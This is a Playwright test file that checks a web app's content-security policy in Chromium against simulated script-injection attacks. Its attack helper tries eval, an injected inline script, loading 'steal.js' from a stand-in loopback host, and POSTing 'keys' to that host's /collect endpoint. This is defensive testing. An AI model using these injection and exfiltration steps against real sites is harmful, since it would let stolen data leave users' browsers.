import type { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import type { AddressInfo } from 'node:net';
import { createServer, type Server } from 'node:http';
import { join } from 'node:path';

import { serveFolder } from '../support/static-server';
import { expect, expectRoute, test } from './fixture';

// The page's content-security policy, in Chromium, on the real builds: what an injected script would try is blocked,
// while the page itself starts, signs in, talks to the hub and shows pictures.

type Probe = Window & { violations: string[]; evaluated?: string; injected?: boolean; remote?: boolean };

const PNG = readFileSync(join(__dirname, '../../app/browser/assets/brand/icon.png'));

/** Records every policy violation of the page from its first moment on. */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const probe = window as unknown as Probe;
    probe.violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      probe.violations.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as Probe).violations);

/** A host on loopback that answers anything: a script, a picture and a place to send stolen data. */
async function startOtherHost(): Promise<{ origin: string; hits: string[]; server: Server }> {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    if (req.url?.endsWith('.js'))
      res.writeHead(200, { 'content-type': 'text/javascript' }).end('window.remote = true;');
    else if (req.url?.endsWith('.png')) res.writeHead(200, { 'content-type': 'image/png' }).end(PNG);
    else res.writeHead(200, { 'access-control-allow-origin': '*' }).end('ok');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, hits, server };
}

/**
 * Runs the four attacks of a script that got into the page and answers what each achieved. The eval is tried by a
 * script of the page's own origin (Playwright's own evaluation is exempt from the policy).
 */
async function attack(page: Page, pageUrl: string, otherOrigin: string) {
  await page.route(new URL('eval-probe.js', pageUrl).href, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: 'try { window.evaluated = String(eval("6 * 7")); } catch (error) { window.evaluated = error.name; }',
    }),
  );
  return page.evaluate(
    async ([probeUrl, other]) => {
      const probe = window as unknown as Probe;
      const load = (script: HTMLScriptElement) =>
        new Promise<string>((resolve) => {
          script.onload = () => resolve('loaded');
          script.onerror = () => resolve('refused');
          document.body.append(script);
        });
      const own = document.createElement('script');
      own.src = probeUrl;
      await load(own);
      const inline = document.createElement('script');
      inline.textContent = 'window.injected = true;';
      document.body.append(inline);
      const remote = document.createElement('script');
      remote.src = `${other}/steal.js`;
      const remoteLoad = await load(remote);
      const sent = await fetch(`${other}/collect`, { method: 'POST', body: 'keys' }).then(
        () => 'sent',
        (error: Error) => error.name,
      );
      return {
        evaluated: probe.evaluated,
        injected: probe.injected ?? false,
        remote: remoteLoad,
        remoteRan: probe.remote ?? false,
        sent,
      };
    },
    [new URL('eval-probe.js', pageUrl).href, otherOrigin],
  );
}

/** Loads a picture in the page and answers whether it showed. */
function showPicture(page: Page, url: string) {
  return page.evaluate(
    (src) =>
      new Promise<string>((resolve) => {
        const img = new Image();
        img.referrerPolicy = 'no-referrer';
        img.onload = () => resolve(img.naturalWidth > 0 ? 'shown' : 'empty');
        img.onerror = () => resolve('refused');
        img.src = src;
        document.body.append(img);
      }),
    url,
  );
}

const BLOCKED = { evaluated: 'EvalError', injected: false, remote: 'refused', remoteRan: false, sent: 'TypeError' };

test.describe('the production build', () => {
  let site: Awaited<ReturnType<typeof serveFolder>>;
  let other: Awaited<ReturnType<typeof startOtherHost>>;
  test.beforeEach(async () => {
    site = await serveFolder(join(__dirname, '../../dist/browser'));
    other = await startOtherHost();
  });
  test.afterEach(async () => {
    other.server.closeAllConnections();
    await new Promise((resolve) => other.server.close(resolve));
    site.server.closeAllConnections();
    await site.close();
  });

  test('starts with its styles and icon font and breaks no rule of its own policy', async ({ page }) => {
    await recordViolations(page);
    await page.goto(site.url);
    await expect(page.locator('app-root [data-testid="app-root"]')).toBeVisible();
    // The stylesheet applied (a theme colour is set) and the icon font loaded from the page's own files.
    await expect
      .poll(() => page.evaluate(() => getComputedStyle(document.documentElement).getPropertyValue('--color-base-100')))
      .not.toBe('');
    await page.evaluate(() => document.fonts.load('900 16px "Font Awesome 7 Free"'));
    expect(await page.evaluate(() => document.fonts.check('900 16px "Font Awesome 7 Free"'))).toBe(true);
    expect(await violations(page)).toEqual([]);
  });

  test('blocks eval, an injected inline script, a remote script and a request to another host', async ({ page }) => {
    await recordViolations(page);
    await page.goto(site.url);
    await expect(page.locator('app-root [data-testid="app-root"]')).toBeVisible();
    expect(await attack(page, site.url, other.origin)).toEqual(BLOCKED);
    expect(other.hits).toEqual([]);
    expect(await violations(page)).toEqual(
      expect.arrayContaining([
        'script-src eval',
        'script-src-elem inline',
        `script-src-elem ${other.origin}/steal.js`,
        `connect-src ${other.origin}/collect`,
      ]),
    );
  });

  test('shows pictures over https, and none from a plain-http host', async ({ page }) => {
    await page.route('https://covers.example/**', (route) => route.fulfill({ contentType: 'image/png', body: PNG }));
    await page.goto(site.url);
    await expect(page.locator('app-root [data-testid="app-root"]')).toBeVisible();
    expect(await showPicture(page, 'https://covers.example/game/cover.png')).toBe('shown');
    expect(await showPicture(page, `${other.origin}/cover.png`)).toBe('refused');
    expect(other.hits).toEqual([]);
  });
});

test.describe('the browser-test build against the fake service', () => {
  test.use({ signedIn: false });

  test('signs in through the world, talks to the hub and blocks the same attacks', async ({ page, world, player }) => {
    const other = await startOtherHost();
    try {
      await recordViolations(page);
      await player.open();
      await expectRoute(page, '/login');
      await player.signInThroughPage();
      await expectRoute(page, '/info', 30_000);
      await world.hub.waitForConnections(1);
      expect(await violations(page)).toEqual([]);

      // Another host, even on loopback, is not the service.
      const elsewhere = other.origin.replace('127.0.0.1', 'localhost');
      expect(await attack(page, world.pageUrl, elsewhere)).toEqual(BLOCKED);
      expect(other.hits).toEqual([]);
    } finally {
      other.server.closeAllConnections();
      await new Promise((resolve) => other.server.close(resolve));
    }
  });
});
